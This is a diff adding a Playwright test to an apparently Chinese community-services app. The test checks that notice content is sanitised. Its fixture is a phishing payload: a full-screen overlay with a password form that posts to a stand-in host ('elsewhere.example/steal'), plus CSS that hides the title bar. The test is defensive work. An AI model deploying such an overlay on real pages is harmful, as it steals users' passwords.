@@ -103,6 +103,44 @@ test.describe('notices', () => {
     }
   })
 
+  test('a notice that would cover the screen with a password field stays in its box, and the back button still answers', async ({ page, standin, baseURL }) => {
+    const cover = {
+      id: 98,
+      Guid: '6e07a1c2-0000-4000-8000-0000000bad02',
+      Title: '登录状态通知',
+      AddTime: '2024-03-02 08:00:00',
+      Department: '幸福社区服务中心',
+      Author: '运营管理员',
+      Content:
+        '<div class="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff;color:#c00">' +
+        '<form action="https://elsewhere.example/steal" method="post"><p>登录已过期</p><input type="password" placeholder="请重新输入密码"><button type="submit">确定</button></form></div>' +
+        '<style>.q-titlebar{display:none!important}</style><p class="kept" style="color:rgb(0, 128, 0)">正文</p>',
+    }
+    const handlers: Handler[] = [
+      { endpoint: 'DevApi/getCommonPages', match: isNoticeList, reply: () => ({ dataReader: [cover], recordCount: 1 }) },
+      { endpoint: 'DevApi/getCommonList', match: (r) => r.body?.TableName === 'qt_Notice', reply: () => [cover] },
+    ]
+    standin.reset({ ...demo, handlers: [...handlers, ...demo.handlers] })
+    try {
+      await openStewardNotices(page, baseURL)
+      await rows(page).first().click()
+      const content = screen(page).locator('.notice-detail-content')
+      await expect(content).toContainText('正文')
+      await expect(page.getByPlaceholder('请重新输入密码')).toHaveCount(0)
+      await expect(content.locator('.cover')).toHaveCSS('position', 'static')
+      await expect(content.locator('.kept')).toHaveCSS('color', 'rgb(0, 128, 0)')
+      const box = (await content.boundingBox())!
+      const coverBox = (await content.locator('.cover').boundingBox())!
+      expect(coverBox.y).toBeGreaterThanOrEqual(box.y)
+      await expect(screen(page).locator('.q-titlebar-title')).toBeVisible()
+      // a click that something above the button would take fails here
+      await screen(page).getByRole('button', { name: '返回' }).click()
+      await expect.poll(() => topRoute(page)).toBe('pages/HomePage/SQGJHomePage')
+    } finally {
+      standin.reset(demo)
+    }
+  })
+
   const roles: [account: string, role: string, tab: string, header: string, first: string, detail: string, line: string][] = [
     ['13800000002', 'FWRY', '消息', '通知公告', '上门服务着装规范', 'pages/FWRY/Information/infomationC', '发布人：运营管理员'],
     ['13800000003', 'SJB', '消息', '消息', '三月份服务项目价格调整说明', 'pages/SJB/information/infomationC', '发布时间：2024-02-27 09:00:00'],
